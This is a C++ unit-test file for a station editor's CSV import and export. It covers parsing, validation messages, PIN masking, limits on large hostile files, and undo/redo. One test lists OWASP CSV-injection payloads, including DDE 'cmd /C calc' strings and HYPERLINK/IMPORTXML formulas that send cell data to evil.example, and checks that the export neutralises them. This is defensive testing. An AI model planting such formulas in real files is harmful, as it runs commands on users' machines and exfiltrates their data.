/*
 * Checks the way from CSV bytes to changed stations. read_csv finds the separator, the encoding
 * and the rows; plan_station_import matches them with the existing stations and sorts them into
 * additions, updates and skipped rows with reasons; import_stations then carries the plan out.
 * Most tests look at the plan alone, since its lines are what the user is shown before anything
 * changes. The default PIN and the translator are program-wide settings, so tests set them, act,
 * and put them back before their first assertion.
 */
#include "fleet/station_import.h"

#include "fleet/csv_reader.h"
#include "fleet/command_history.h"
#include "fleet/history_recorder.h"
#include "fleet/station_csv.h"
#include "lib/lib_tr.h"
#include "lib/lib_xml.h"
#include "station/station.h"
#include "tests/support/inline_xml.h"
#include "tests/support/test_files.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <string>
#include <vector>

namespace {

using rows = std::vector<std::vector<std::string>>;

// Leaves out the line number that each row carries, so that a table can be compared with plain
// literals.
rows fields_of(const csv_table& table) {
    rows out;
    for (const csv_row& row : table.rows)
        out.push_back(row.fields);
    return out;
}

TEST(CsvReader, ReadsTheShapesSpreadsheetsWrite) {
    // One file as bytes, with what the reader should find out about it and the fields it should
    // return.
    struct row {
        const char* label;
        std::string bytes;
        char separator;
        bool latin1;
        rows fields;
    };
    // The separator follows from the header row: "ID;Description" selects the semicolon although
    // the data holds a comma. A quote has a special meaning only at the start of a field, so
    // 37°36'37.8"N stays whole. Some literals are split because a hex escape would swallow the
    // digits after it, as in \xB0 followed by 36.
    const row table[] = {
        {"comma, CRLF", "ID,PIN\r\n12,1234\r\n", ',', false, {{"ID", "PIN"}, {"12", "1234"}}},
        {"semicolon, LF, no last line end",
         "ID;Description\n12;a, b",
         ';',
         false,
         {{"ID", "Description"}, {"12", "a, b"}}},
        {"quoted separator, doubled quote, line break",
         "ID,Description\r\n12,\"say \"\"hi\"\", then\r\nleave\"\r\n",
         ',',
         false,
         {{"ID", "Description"}, {"12", "say \"hi\", then\r\nleave"}}},
        {"a quote inside a field that does not open with one",
         "ID,Description\n12,37\xC2\xB0"
         "36'37.8\"N,\n",
         ',',
         false,
         {{"ID", "Description"},
          {"12",
           "37\xC2\xB0"
           "36'37.8\"N",
           ""}}},
        {"UTF-8 with a byte-order mark",
         "\xEF\xBB\xBF"
         "ID,Description\n1,\xC3\xA9t\xC3\xA9\n",
         ',',
         false,
         {{"ID", "Description"}, {"1", "été"}}},
        {"Latin-1", "ID;Description\n1;\xE9t\xE9\n", ';', true, {{"ID", "Description"}, {"1", "été"}}},
        {"blank lines and rows of empty fields left out",
         "ID,PIN\n\n,\n12,\n",
         ',',
         false,
         {{"ID", "PIN"}, {"12", ""}}},
        {"more semicolons than commas in the header",
         "ID;Description;PIN\n1;a,b;2\n",
         ';',
         false,
         {{"ID", "Description", "PIN"}, {"1", "a,b", "2"}}},
    };
    for (const row& r : table) {
        SCOPED_TRACE(r.label);
        csv_table read = read_csv(r.bytes);
        EXPECT_EQ(read.separator, r.separator);
        EXPECT_EQ(read.latin1, r.latin1);
        EXPECT_EQ(fields_of(read), r.fields);
        // Zero stands for "no quote left open"; real line numbers start at 1.
        EXPECT_EQ(read.unclosed_line, 0);
    }
    csv_table open = read_csv("ID,Description\n1,ok\n2,\"never\nclosed\n");
    EXPECT_EQ(open.unclosed_line, 3);
    EXPECT_EQ(open.rows.back().line, 3);
}

// the records of a csv-spectrum JSON file: a list of objects of strings (or one object)
std::vector<std::vector<std::pair<std::string, std::string>>> spectrum_records(const std::string& json) {
    // Reads just as much JSON as these files need: "{" starts a record, strings come in pairs of
    // name and value, and other punctuation is stepped over. Pairs in a vector keep the order of
    // the fields, which a map would lose.
    std::vector<std::vector<std::pair<std::string, std::string>>> records;
    size_t at = 0;
    auto skip = [&] {
        // The cast is needed because isspace is undefined for negative values, which the bytes of
        // UTF-8 text can be where char is signed.
        while (at < json.size() && std::isspace(static_cast<unsigned char>(json[at])))
            ++at;
    };
    // Expects to stand on the opening quote and ends just past the closing one, so the caller can
    // go on with skip() at once.
    auto string = [&] {
        std::string text;
        for (++at; at < json.size() && json[at] != '"'; ++at) {
            if (json[at] != '\\') {
                text += json[at];
                continue;
            }
            char escaped = json[++at];
            // The escapes for line feed, carriage return and tab are translated. Other escaped
            // characters stand for themselves, which is right for the quote and the backslash.
            text += escaped == 'n' ? '\n' : escaped == 'r' ? '\r' : escaped == 't' ? '\t' : escaped;
        }
        ++at;
        return text;
    };
    // Blanks are skipped before the first token and after each one, so the body finds a
    // significant character or the loop ends.
    for (skip(); at < json.size(); skip()) {
        char c = json[at];
        if (c == '{') {
            // Strings are added to the last record, so one has to exist before the first name is
            // read.
            records.emplace_back();
            ++at;
        } else if (c == '"') {
            std::string name = string();
            skip();
            ++at; // ':'
            skip();
            // The second call to string() reads the value. The position was moved over the colon
            // and any blanks first, as string() needs an opening quote under it.
            records.back().emplace_back(name, string());
        } else {
            ++at; // '[', ']', ',', '}'
        }
    }
    return records;
}

TEST(CsvReader, ReadsEveryCsvSpectrumFileAsItsJsonSays) {
    const char* names[] = {"comma_in_quotes", "empty",         "empty_crlf",
                           "escaped_quotes",  "json",          "location_coordinates",
                           "newlines",        "newlines_crlf", "quotes_and_newlines",
                           "simple",          "simple_crlf",   "utf8"};
    for (const char* name : names) {
        SCOPED_TRACE(name);
        std::string csv = read_file(data_path(std::string("csv-spectrum/csvs/") + name + ".csv"));
        std::string json = read_file(data_path(std::string("csv-spectrum/json/") + name + ".json"));
        // Stops here on a file that gave no text, which would otherwise fail later with a less
        // clear message.
        ASSERT_FALSE(csv.empty());
        auto expected = spectrum_records(json);
        // the suite's own mistake: its JSON names another phone number than the CSV holds
        if (std::string(name) == "location_coordinates") expected[0][0].second = "2095257564";
        csv_table table = read_csv(csv);
        EXPECT_EQ(table.unclosed_line, 0);
        // The header is taken from rows[0] below, so an empty table has to end the test here.
        ASSERT_FALSE(table.rows.empty());
        std::vector<std::vector<std::pair<std::string, std::string>>> read;
        // Row 0 is the header. The others are paired with its names to get the same shape as the
        // JSON records.
        for (size_t r = 1; r < table.rows.size(); ++r) {
            read.emplace_back();
            const auto& header = table.rows[0].fields;
            // Runs over the header's fields, and a row with fewer fields is filled up with empty
            // strings.
            for (size_t f = 0; f < header.size(); ++f)
                read.back().emplace_back(header[f],
                                         f < table.rows[r].fields.size() ? table.rows[r].fields[f] : "");
        }
        EXPECT_EQ(read, expected);
    }
}

// Gives each test two stations: 12 has its own configuration, and "015" has none and a leading
// zero, which tests the matching of IDs by number.
class StationImport : public ::testing::Test {
protected:
    void SetUp() override {
        stations = xml_.parse(
            "<STATIONS><STATION id=\"12\" phone_nbr=\"+33600000012\" pin=\"1212\" description=\"well\">"
            "<CONFIGURATION><GSM_INTERVAL value=\"86400\"/><UNKNOWN/><SYSCTRL gsm_call=\"OFF\"/>"
            "</CONFIGURATION></STATION><STATION id=\"015\" description=\"spring\"/></STATIONS>");
    }
    // Makes a plan against the fixture's stations and changes nothing; a test that wants the
    // import calls import_stations with the result. Latin-1 is the default, so tests of other
    // characters must ask for UTF-8.
    station_import_plan plan(const std::string& csv, xml_encoding encoding = xml_encoding::latin1) {
        return plan_station_import(csv, stations, encoding);
    }
    TiXmlElement* parse(const std::string& xml) { return xml_.parse(xml); }

    TiXmlElement* stations = nullptr;

private:
    inline_xml xml_;
};

TEST_F(StationImport, AddsNewIdsAndUpdatesOnlyThePresentColumnsOfFoundOnes) {
    set_default_pin_setting("4321");
    // The header mixes letter case and column order. Row 12 changes the interval alone: "off"
    // equals the stored "OFF", and the empty PIN leaves 1212 in place. Row 15 finds "015" and has
    // nothing to change. "1,5" uses a decimal comma.
    station_import_plan planned = plan("id;GSM interval (h);Description;gsm_call;PIN;Unknown\r\n"
                                       "12;12;well;off;;x\r\n"
                                       "31;1,5;new well;ON;9876;\r\n"
                                       "15;;spring;;;\r\n");
    set_default_pin_setting(factory_default_pin);
    ASSERT_EQ(planned.error, "");
    // The argument is the arrow put between old and new values. Additions come before updates
    // whatever their order in the file, and the PIN is masked.
    EXPECT_EQ(planned.lines("->"),
              (std::vector<std::string>{
                  // in the station dialog's captions and units
                  "add ID 31: Interval between two GSM switch on: 1 h 30 min; Description: \"new well\"; "
                  "GSM_CALL: on; PIN code: ****",
                  "update ID 12: Interval between two GSM switch on: 24 h -> 12 h",
                  "column \"Unknown\" ignored: not a column the editor imports",
              }));
    EXPECT_EQ(planned.summary(), "1 station to add, 1 to update, 1 already up to date, 0 rows skipped");

    // Counts the stations touched: one added and one updated. The station already up to date is
    // not included.
    EXPECT_EQ(import_stations(planned, stations, nullptr), 2);
    TiXmlElement* updated = xml_first_element(stations);
    // 12 h is stored as 43200 seconds. gsm_call keeps its capitals, so an equal value is not
    // rewritten in another spelling.
    EXPECT_EQ(
        lf_text(updated),
        lf_text(parse("<STATION id=\"12\" phone_nbr=\"+33600000012\" pin=\"1212\" description=\"well\">"
                      "<CONFIGURATION><GSM_INTERVAL value=\"43200\"/><UNKNOWN/><SYSCTRL gsm_call=\"OFF\"/>"
                      "</CONFIGURATION></STATION>")));
    // added at the end, completed as a new station with the row's values over it
    TiXmlElement* added = xml_next_element(xml_next_element(updated));
    // Builds the expected station the way the import should: defaults first, then the row's values
    // over them. In the other order, completing could not be told apart from overwriting.
    TiXmlElement* expected = parse("<STATION/>");
    complete_station(expected);
    xml_set_attr(expected, "id", "31");
    xml_set_attr(expected, "pin", "9876");
    xml_set_attr(expected, "description", "new well");
    // 1.5 hours times 3600 is 5400 seconds.
    xml_set_attr(xml_child(expected, "CONFIGURATION/GSM_INTERVAL"), "value", "5400");
    xml_set_attr(xml_child(expected, "CONFIGURATION/SYSCTRL"), "gsm_call", "on");
    EXPECT_EQ(lf_text(added), lf_text(expected));
    // Nothing follows the added station, so rows 12 and 15 did not create duplicates.
    EXPECT_EQ(xml_next_element(added), nullptr);
}

// a spreadsheet saved by a French-speaking user: the headers in French, or the export's own
std::string french_headers(const char* context, const char* text) {
    // Looked up by context and text, so the same word in another context is not translated.
    // Unlisted texts come back unchanged.
    const std::string wanted = std::string(context) + "|" + text;
    if (wanted == "csv|Description") return "Description";
    if (wanted == "csv|GSM interval (h)") return "Intervalle GSM (h)";
    if (wanted == "csv|Phone Number") return "Num\xC3\xA9ro de t\xC3\xA9l\xC3\xA9phone";
    return text;
}

TEST_F(StationImport, TheHeaderIsReadInEnglishOrInTheUsersLanguage) {
    // Both files are planned under the French translator: English headers must go on working for a
    // user of another language.
    set_ostrel_translator(french_headers);
    station_import_plan french = plan(
        "ID;Intervalle GSM (h);Num\xC3\xA9ro de t\xC3\xA9l\xC3\xA9phone\n31;2;+41\n", xml_encoding::utf8);
    station_import_plan english = plan("ID;GSM interval (h);Phone Number\n31;2;+41\n", xml_encoding::utf8);
    // Taken away before lines() is called, so the captions compared below are in English for both
    // plans.
    set_ostrel_translator(nullptr);
    ASSERT_EQ(french.error, "");
    // An unrecognised header would be listed as ignored, so an empty list shows that each French
    // name was matched.
    EXPECT_TRUE(french.ignored_columns.empty());
    EXPECT_EQ(french.lines("->"), english.lines("->"));
    ASSERT_FALSE(french.lines("->").empty());
    EXPECT_EQ(french.lines("->").front(),
              "add ID 31: Interval between two GSM switch on: 2 h; Phone Number: \"+41\"");
}

TEST_F(StationImport, AddedStationsTakeTheDefaultPinAndComeInFileOrder) {
    // Stays set through both planning and importing, so the result does not depend on which of the
    // two steps reads it.
    set_default_pin_setting("4321");
    station_import_plan planned = plan("ID,Phone Number\n40,+1\n35,+2\n");
    import_stations(planned, stations, nullptr);
    set_default_pin_setting(factory_default_pin);
    // Skips stations 12 and 015, after which the added ones begin.
    TiXmlElement* first_added = xml_next_element(xml_next_element(xml_first_element(stations)));
    EXPECT_STREQ(xml_attr(first_added, "id"), "40");
    EXPECT_STREQ(xml_attr(first_added, "pin"), "4321");
    EXPECT_STREQ(xml_attr(first_added, "phone_nbr"), "+1");
    // 35 comes after 40 as in the file; additions are not sorted by ID.
    EXPECT_STREQ(xml_attr(xml_next_element(first_added), "id"), "35");
}

TEST_F(StationImport, RowsThatCannotBeUsedAreSkippedWithTheirLineAndReason) {
    struct row {
        const char* label;
        std::string csv_rows;
        std::string reason;
    };
    const row table[] = {
        {"no ID", ";x\n", "line 2 skipped: no ID"},
        {"ID not a whole number", "12a;x\n", "line 2 skipped: the ID \"12a\" is not a whole number"},
        {"repeated ID", "31;x\n7;y\n031;z\n",
         "line 2 skipped: the ID 31 is repeated in the file (lines 2, 4)"},
        {"character beyond Latin-1", "31;\xCE\xA9 well\n",
         "line 2 skipped: Description holds a character that the setup's encoding cannot hold"},
        {"control character",
         "31;a\x01"
         "b\n",
         "line 2 skipped: Description holds a character that the setup's encoding cannot hold"},
        // told in the column's own unit, never "seconds in hours"
        {"time that is no number", "31;x;abc\n",
         "line 2 skipped: GSM interval (h) \"abc\" is not a number of hours"},
        {"time below a second", "31;x;0.0001\n",
         "line 2 skipped: GSM interval (h) \"0.0001\" hours is not a whole number of seconds"},
        {"time too large", "31;x;600000\n",
         "line 2 skipped: GSM interval (h) \"600000\" hours is more than the station can hold"},
        {"gsm_call neither on nor off", "31;x;;maybe\n", "line 2 skipped: gsm_call is neither on nor off"},
        {"more fields than the header", "31;x;;;extra\n",
         "line 2 skipped: 5 fields where the header row has 4"},
    };
    for (const row& r : table) {
        SCOPED_TRACE(r.label);
        station_import_plan planned = plan("ID;Description;GSM interval (h);gsm_call\n" + r.csv_rows);
        std::string first_skipped;
        // Usable rows produce lines of their own, which come first, so the first one that begins
        // with "line " is picked out.
        for (const std::string& line : planned.lines("->"))
            if (first_skipped.empty() && line.rfind("line ", 0) == 0) first_skipped = line;
        EXPECT_EQ(first_skipped, r.reason);
    }
    // the same character is welcome in a UTF-8 setup
    station_import_plan utf8 = plan("ID;Description\n31;\xCE\xA9 well\n", xml_encoding::utf8);
    // The Omega is refused because of the setup's encoding, not because of the character itself.
    EXPECT_TRUE(utf8.skipped.empty());
    EXPECT_EQ(utf8.additions.size(), 1u);
}

TEST_F(StationImport, ValuesAreCheckedWithTheFieldsRulesBeforeThePreview) {
    // an error rule skips the row with its line and reason, never the PIN itself; a warning
    // is listed and the row imported
    station_import_plan planned = plan("ID;PIN;Phone Number;GSM duration (min)\n"
                                       "31;12x4;+33600000031;20\n"
                                       "32;1234;12;20\n"
                                       "33;1234;+33600000033;0\n"
                                       "0;1234;+33600000034;20\n"
                                       "12;987;;\n"
                                       "34;1234;+33600000034;1440\n");
    const std::vector<std::string> lines = planned.lines("->");
    EXPECT_EQ(
        lines,
        (std::vector<std::string>{
            "add ID 32: PIN code: ****; Phone Number: \"12\"; GSM power On duration: 20 min",
            "line 2 skipped: PIN code has 4 characters, not all digits; expected empty or 4 to 8 digits",
            "line 4 skipped: GSM power On duration 0 min is not above 0",
            "line 5 skipped: Station ID \"0\" is not a whole number from 1 to 2147483647",
            "line 6 skipped: PIN code has 3 characters; expected empty or 4 to 8 digits",
            // against a new station's interval of 24 h
            "line 7 skipped: GSM power On duration 1440 min is not shorter than the Interval between two GSM "
            "switch on (24 h): the GSM would never switch off",
            "line 3 imported with a warning: Phone Number \"12\" is not a phone number: an optional "
            "\"+\" and 3 to 20 digits",
        }));
    // The reasons describe a bad PIN by its length and kind of characters. This makes sure that
    // the rejected text itself appears in no line.
    for (const std::string& line : lines) {
        EXPECT_EQ(line.find("12x4"), std::string::npos);
        EXPECT_EQ(line.find("987"), std::string::npos);
    }
    // The row with a warning counts as an addition, not as skipped.
    EXPECT_EQ(planned.summary(), "1 station to add, 0 to update, 0 already up to date, 5 rows skipped");
}

TEST_F(StationImport, FilesThatCannotBeUsedAtAll) {
    // An error for the whole file is separate from skipped rows: it is set when no row could be
    // matched with a station.
    EXPECT_EQ(plan("").error, "the file holds no header row");
    EXPECT_EQ(plan("Phone Number;PIN\n+1;2\n").error, "the header row has no \"ID\" column");
}

TEST_F(StationImport, HostileFilesStayLinearAndShowNoPin) {
    // a PIN the setup cannot hold is named by its field, never shown
    station_import_plan pin = plan("ID;PIN\n31;98\xE2\x82\xAC"
                                   "76\n");
    // Has to hold before skipped[0] is read. The euro sign is not in Latin-1, and its literal is
    // split so that 76 is not taken into the hex escape.
    ASSERT_EQ(pin.skipped.size(), 1u);
    EXPECT_EQ(pin.skipped[0].reason, "PIN holds a character that the setup's encoding cannot hold");
    for (const std::string& line : pin.lines("->"))
        EXPECT_EQ(line.find("98"), std::string::npos) << line;

    // one ID on 20,000 rows: each reason names a few lines, not every one
    std::string repeated = "ID;Description\n";
    // Naming each of the 20,000 lines in each of the 20,000 reasons would make 400 million
    // entries, so the size of a reason has to stay bounded.
    for (int i = 0; i < 20000; ++i)
        repeated += "31;x\n";
    station_import_plan many = plan(repeated);
    ASSERT_EQ(many.skipped.size(), 20000u);
    // Three lines are named and 20,000 less 3 leaves 19,997.
    EXPECT_EQ(many.skipped[0].reason, "the ID 31 is repeated in the file (lines 2, 3, 4 and 19997 more)");
    EXPECT_EQ(many.skipped.back().reason, many.skipped[0].reason);

    // a known column named twice is refused at once; an unknown one listed once
    std::string header = "ID";
    // With "ID" 100,001 times in the header, the error names the first clash, fields 1 and 2, and
    // not the later ones.
    for (int i = 0; i < 100000; ++i)
        header += ";ID";
    EXPECT_EQ(plan(header + "\n1\n").error, "the header row names the column \"ID\" twice (fields 1 and 2)");
    std::string unknown = "ID";
    for (int i = 0; i < 100000; ++i)
        unknown += ";Note";
    EXPECT_EQ(plan(unknown + "\n1\n").ignored_columns, std::vector<std::string>{"Note"});
    // 300,000 distinct unknown names: three named, the rest counted
    std::string distinct = "ID";
    // Unlike the repeated "Note", these names all differ, so dropping duplicates does not help and
    // the listing itself needs a limit: 300,000 less the 3 shown is 299,997.
    for (int i = 0; i < 300000; ++i)
        distinct += ";N" + std::to_string(i);
    std::vector<std::string> lines = plan(distinct + "\n1\n").lines("->");
    std::vector<std::string> ignored;
    for (const std::string& line : lines)
        if (line.find("ignored") != std::string::npos) ignored.push_back(line);
    EXPECT_EQ(ignored,
              (std::vector<std::string>{"column \"N0\" ignored: not a column the editor imports",
                                        "column \"N1\" ignored: not a column the editor imports",
                                        "column \"N2\" ignored: not a column the editor imports",
                                        "299997 more columns ignored: not columns the editor imports"}));
}

TEST_F(StationImport, TakesTheFormulaMarkOfTheExportAway) {
    // One apostrophe is taken away where the export would have put one. "''@SUM(A1)" thus keeps
    // its second, and "'-x" becomes "-x". "'+41" stays whole because the export writes a plain
    // signed number without a mark.
    station_import_plan planned = plan("ID;Description;SMS number\n"
                                       "31;\"'=HYPERLINK(\"\"x\"\")\";+41790000001\n"
                                       "32;''@SUM(A1);'-x\n"
                                       "33;'plain;'+41\n");
    ASSERT_EQ(planned.additions.size(), 3u);
    // Columns are numbered in the editor's own list, not by their place in the file: here 3 is the
    // description and 9 the SMS number, though the file has three columns. "(none)" tells an
    // absent value from an empty one.
    auto value = [&](size_t row, int column) {
        for (const import_value& v : planned.additions[row].values)
            if (v.column == column) return v.bytes;
        return std::string("(none)");
    };
    EXPECT_EQ(value(0, 3), "=HYPERLINK(\"x\")");
    EXPECT_EQ(value(0, 9), "+41790000001");
    EXPECT_EQ(value(1, 3), "'@SUM(A1)");
    EXPECT_EQ(value(1, 9), "-x");
    // an apostrophe the export did not put there stays
    EXPECT_EQ(value(2, 3), "'plain");
    EXPECT_EQ(value(2, 9), "'+41");
}

TEST_F(StationImport, AnExportOfFormulaPayloadsRunsNoneAndImportsBackAsWritten) {
    // the payloads of the OWASP list of CSV injection, and texts that only look alike
    const std::vector<std::string> payloads = {
        "=cmd|' /C calc'!A0",
        "=cmd|' /C notepad'!'A1'",
        "=HYPERLINK(\"http://evil.example/?leak=\"&A1&A2, \"Error: please click\")",
        "@SUM(1+9)*cmd|' /C calc'!A0",
        "+1+cmd|' /C calc'!A0",
        "-2+3+cmd|' /C calc'!A0",
        "=10+20+cmd|' /C calc'!A0",
        "+cmd|' /C calc'!A0",
        "-cmd|' /C calc'!A0",
        "@cmd|' /C calc'!A0",
        "=DDE(\"cmd\";\"/C calc\";\"!A0\")A0",
        "=IMPORTXML(CONCAT(\"http://evil.example/?v=\", CONCATENATE(A2:E2)), \"//a/a10\")",
        "=IMAGE(\"https://evil.example/x.png\")",
        "=1+2\";=1+2",
        "\t=1+2",
        "\r=1+2",
        "'=1+2",
        "''-1+1",
        "-1.5+cmd|' /C calc'!A0",
        "+41.",
        "-",
        // not formulas: written as they are
        "\"=2+5+cmd|' /C calc'!A0\"",
        "%0A-3+3+cmd|' /C calc'!A0",
        "+41790000001",
        "-1.5",
        "a=b",
    };
    // Makes the text fit for an XML attribute. Tab and carriage return are written as character
    // references because an XML parser may turn the raw characters into spaces or line feeds, and
    // the payload would no longer begin with them.
    auto escaped = [](const std::string& text) {
        std::string out;
        for (char c : text) {
            switch (c) {
            case '"':
                out += "&quot;";
                break;
            case '&':
                out += "&amp;";
                break;
            case '<':
                out += "&lt;";
                break;
            case '\t':
                out += "&#9;";
                break;
            case '\r':
                out += "&#13;";
                break;
            default:
                out += c;
            }
        }
        return out;
    };
    std::string xml = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\r\n<SETUP><STATIONS>";
    // IDs count from 1 in list order, so that payload i can be found in row i + 1 of the export,
    // below the header.
    for (size_t i = 0; i < payloads.size(); ++i)
        xml +=
            "<STATION id=\"" + std::to_string(i + 1) + "\" description=\"" + escaped(payloads[i]) + "\" />";
    xml += "</STATIONS></SETUP>";
    myXMLdocument document(nullptr);
    ASSERT_NE(document.load_text(xml.data(), xml.size(), "payloads.xml"), nullptr) << document.error();
    const std::string exported = station_csv_text(document);

    const csv_table table = read_csv(exported);
    ASSERT_EQ(table.rows.size(), payloads.size() + 1);
    const std::vector<std::string>& header = table.rows[0].fields;
    // If the column is missing, find returns the end and the index equals the header's size, which
    // the assertion below catches.
    const size_t description =
        static_cast<size_t>(std::find(header.begin(), header.end(), "Description") - header.begin());
    ASSERT_LT(description, header.size());
    for (size_t i = 0; i < payloads.size(); ++i) {
        SCOPED_TRACE(payloads[i]);
        const std::string& cell = table.rows[i + 1].fields.at(description);
        // The last five payloads are the ones that are not formulas. Adding or moving an entry at
        // the end of the list means adapting this number. "+41." and "-" stand before them, as
        // they are not complete numbers and get the mark.
        const bool formula = i < payloads.size() - 5;
        // Texts that already begin with an apostrophe before a formula get another one: "'=1+2" is
        // exported as "''=1+2", so that removing one on import gives back the original.
        EXPECT_EQ(cell, formula ? "'" + payloads[i] : payloads[i]);
        ASSERT_FALSE(cell.empty());
        // These two begin with a sign but are plain numbers, so they are allowed to go out
        // unmarked. No other cell may begin with a character that starts a formula.
        if (cell != "+41790000001" && cell != "-1.5")
            EXPECT_EQ(std::string("=+-@\t\r").find(cell[0]), std::string::npos);
    }

    // Planned against an empty list, so each row becomes an addition and additions[i] belongs to
    // payloads[i].
    station_import_plan planned = plan_station_import(exported, parse("<STATIONS/>"), xml_encoding::utf8);
    ASSERT_EQ(planned.error, "");
    ASSERT_EQ(planned.additions.size(), payloads.size());
    for (size_t i = 0; i < payloads.size(); ++i) {
        SCOPED_TRACE(payloads[i]);
        std::string back = "(none)";
        for (const import_value& v : planned.additions[i].values)
            if (v.column == 3) back = v.bytes;
        // Closes the circle: whatever mark the export added, the import must return the
        // description byte for byte.
        EXPECT_EQ(back, payloads[i]);
    }
}

TEST_F(StationImport, UndoRestoresTheBytesAndRedoImportsAgain) {
    TiXmlElement* setup = parse("<SETUP><STATIONS><STATION id=\"12\"><!-- note --><CONFIGURATION>"
                                "<GSM_INTERVAL value=\"1\"/></CONFIGURATION></STATION></STATIONS></SETUP>");
    TiXmlElement* all = xml_child(setup, "STATIONS");
    const std::string before = xml_element_text(setup);
    // Mixes both kinds of change: station 12 goes from 1 second to 2 hours, and 30 and 31 are new.
    // The plan is made before the history step opens, as it changes nothing itself.
    station_import_plan planned =
        plan_station_import("ID,GSM interval (h)\n12,2\n30,3\n31,4\n", all, xml_encoding::latin1);
    // recorded as the window records it: one step of the history
    command_history history;
    history.set_root(setup);
    history.begin("Import stations");
    {
        // The block ends the recorder's life before history.end() closes the step.
        history_recorder recorder(history);
        EXPECT_EQ(import_stations(planned, all, &recorder), 3);
    }
    ASSERT_TRUE(history.end());
    const std::string after = xml_element_text(setup);
    // Makes sure there is something to undo, otherwise the comparison with the earlier text would
    // prove nothing.
    ASSERT_NE(after, before);

    ASSERT_TRUE(history.undo());
    EXPECT_EQ(xml_element_text(setup), before);
    ASSERT_TRUE(history.redo());
    EXPECT_EQ(xml_element_text(setup), after);
    // Undoing once more after the redo must remove the added stations again and bring back the
    // same bytes, including the comment inside station 12.
    ASSERT_TRUE(history.undo());
    EXPECT_EQ(xml_element_text(setup), before);
}

} // namespace
